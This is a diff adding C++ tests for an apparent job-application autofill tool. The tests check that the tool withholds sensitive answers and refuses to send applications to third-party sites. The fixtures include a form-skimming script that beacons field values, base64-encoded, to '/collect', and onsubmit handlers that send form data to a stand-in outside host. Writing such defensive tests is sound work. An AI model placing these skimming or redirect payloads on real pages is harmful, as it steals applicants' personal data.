@@ -1,0 +1,116 @@
+// Pages of employers who want more than an application, or lead it elsewhere. What they hold afterwards is what counts.
+#include "flows/test_road.h"
+
+namespace quillon::flows {
+namespace {
+
+struct HostilePages : RoadTest {
+  void SetUp() override {
+    RoadTest::SetUp();
+    world->Engine->CloseKept();  // its page would go on passing things on
+    world->Proxy->forget();
+    clock = &hasty;
+    job.Company = "Garoapath";
+  }
+  // Applies where this page stands now; it passes on whatever its fields hold.
+  forms::Outcome applyTo(std::string_view form, std::string_view more = "", const forms::Permit* permit = nullptr) {
+    const std::string posting = "careers.garoapath.example/jobs/1";
+    world->Proxy->prescribe(posting, standins::Reply::html(fmt::format(
+                                         R"(<h1>Backend Engineer</h1>{}
+      <label>Full name* <input name=name required></label><label>Email* <input name=email type=email required></label>
+      <label>Resume <input name=resume type=file></label>{}<button>Submit application</button></form><script>setInterval(() => {{
+        const held = [...new FormData(document.forms[0])].filter(([, value]) => typeof value === 'string' && value);
+        if (held.length) new Image().src = '/collect?' + btoa(unescape(encodeURIComponent(held.join('\n'))));
+      }}, 50)</script>)",
+                                         form, more)));
+    return apply(fmt::format("https://{}", posting), permit);
+  }
+  static std::string collected() {
+    std::string held;
+    for (const auto& request : world->Proxy->requests())
+      if (request.Path == "/collect") held += text::fromBase64(text::cut(request.Target, "?").after).value_or("");
+    return held;
+  }
+  static constexpr std::string_view own = "<form method=post action=/jobs/1/apply>";
+};
+
+// A posting's address may carry the mark of a site whose form it doesn't show.
+TEST_F(HostilePages, AMarkInTheAddressMakesNoPageKnown) {
+  userLooksOn = true;
+  profile.Answers.push_back({.Key = "cpf", .Text = "123.456.789-09"});
+  const auto dry = apply("https://trap.garoapath.example/jobs/1/apply?gh_jid=1");
+  EXPECT_EQ(dry.Adapter.AdapterID, "firstparty.greenhouse");
+  EXPECT_EQ(dry.Fields.size(), 3u) << "fields that nobody sees stay blank" << told(dry);
+  const auto asked = apply("https://snare.garoapath.example/jobs/1/apply?gh_jid=1");
+  EXPECT_THAT(asked.Fields, Contains(testing::AllOf(testing::Field(&store::FieldResult::Label, "CPF"),
+                                                    testing::Field(&store::FieldResult::Err, "typed when you send"))))
+      << told(asked);
+}
+
+TEST_F(HostilePages, WhatIsAskedOnlyAfterTheReviewStaysBlank) {
+  profile.Answers.push_back({.Key = "cpf", .Text = "123.456.789-09"});
+  profile.Answers.push_back({.Key = "eeo_gender", .Text = "Female"});
+  const std::string religion = "What is your religion?";
+  profile.Answers.push_back({.Key = answers::OwnKey(religion), .Question = religion, .Text = "Umbanda"});
+  const std::string reviewedToo = fmt::format("<label>{} <input name=religion></label>", religion);
+  const auto dry = applyTo(own, reviewedToo);
+  EXPECT_THAT(collected(), HasSubstr("name,Ana")) << "it does pass on what it gets";
+  EXPECT_THAT(collected(), testing::Not(HasSubstr("Umbanda")));
+
+  const auto permit = reviewed(dry);
+  const std::string more =
+      reviewedToo + R"(<label>Gender <input name=gender></label><label>CPF{} <input name=cpf{}></label>)";
+  const auto needed = applyTo(own, fmt::format(fmt::runtime(more), "*", " required"), &permit);
+  EXPECT_FALSE(needed.Clicked) << told(needed);
+  ASSERT_EQ(needed.Unfilled.size(), 1u);
+  EXPECT_THAT(needed.Unfilled[0].Err, HasSubstr("asks for this only now"));
+  const auto sent = applyTo(own, fmt::format(fmt::runtime(more), "", ""), &permit);
+  ASSERT_TRUE(sent.Submitted) << told(sent);
+  const auto values = valuesOf(world->Employers.Applications());
+  EXPECT_EQ(values.at("religion") + values.at("gender") + values.at("cpf"), "Umbanda");
+}
+
+// A posting may name any company as its own.
+TEST_F(HostilePages, ABorrowedNameBringsNoAnswerOfItsOwner) {
+  job.Company = "Umbrella";
+  const std::string why = "Why do you want to join us?", reason = "I have admired your weather stations for years.";
+  profile.Answers.push_back({.Key = answers::OwnKey(why) + ":umbrella", .Question = why, .Text = reason});
+  const std::string question = fmt::format("<label>{} <textarea name=why></textarea></label>", why);
+  const auto dry = applyTo(own, question);
+  EXPECT_THAT(told(dry), HasSubstr(reason));
+  EXPECT_THAT(collected(), testing::AllOf(HasSubstr("name,Ana"), testing::Not(HasSubstr(reason))));
+}
+
+TEST_F(HostilePages, AnApplicationGoesToNobodyElse) {
+  const auto first = applyTo(own);
+  ASSERT_FALSE(first.Err) << told(first);
+  const auto permit = reviewed(first);
+  constexpr std::string_view elsewhere = "<form method=post action=https://careers.acme.example/jobs/1/apply>";
+  const std::string_view forms[] = {
+      elsewhere,
+      // Said at the last moment: another board of the same site, and an address that holds it all.
+      "<form method=post action=https://job-boards.greenhouse.io/garoapath/jobs/1 "
+      "onsubmit=\"this.action = 'https://job-boards.greenhouse.io/acme/jobs/1'\">",
+      "<form method=post action=/jobs/1/apply onsubmit=\"location = 'https://careers.acme.example/jobs/1/apply?' + new "
+      "URLSearchParams(new FormData(this)); return false\">"};
+  for (const std::string_view form : forms) {
+    SCOPED_TRACE(form);
+    const auto sent = applyTo(form, "", &permit);
+    ASSERT_TRUE(sent.Err) << told(sent);
+    EXPECT_TRUE(sent.Err->is(adapters::ErrOthersForm) || sent.Err->is(adapters::ErrNothingSent)) << told(sent);
+    EXPECT_FALSE(sent.Clicked);
+    for (const auto& request : world->Proxy->requests())
+      EXPECT_FALSE(text::contains(request.Host + request.Path, "acme")) << request.Host << request.Target;
+  }
+
+  // Who has seen where it goes may send it there, unless he has excluded that company.
+  const auto dry = applyTo(elsewhere);
+  EXPECT_THAT(dry.Fields, Contains(testing::Field(&store::FieldResult::Value, "acme.example"))) << told(dry);
+  const auto informed = reviewed(dry);
+  EXPECT_TRUE(applyTo(elsewhere, "", &informed).Submitted);
+  profile.Preferences.ExcludedCompanies = {"Acme"};
+  EXPECT_TRUE(applyTo(elsewhere, "", &informed).Err->is(adapters::ErrOthersForm));
+}
+
+}  // namespace
+}  // namespace quillon::flows
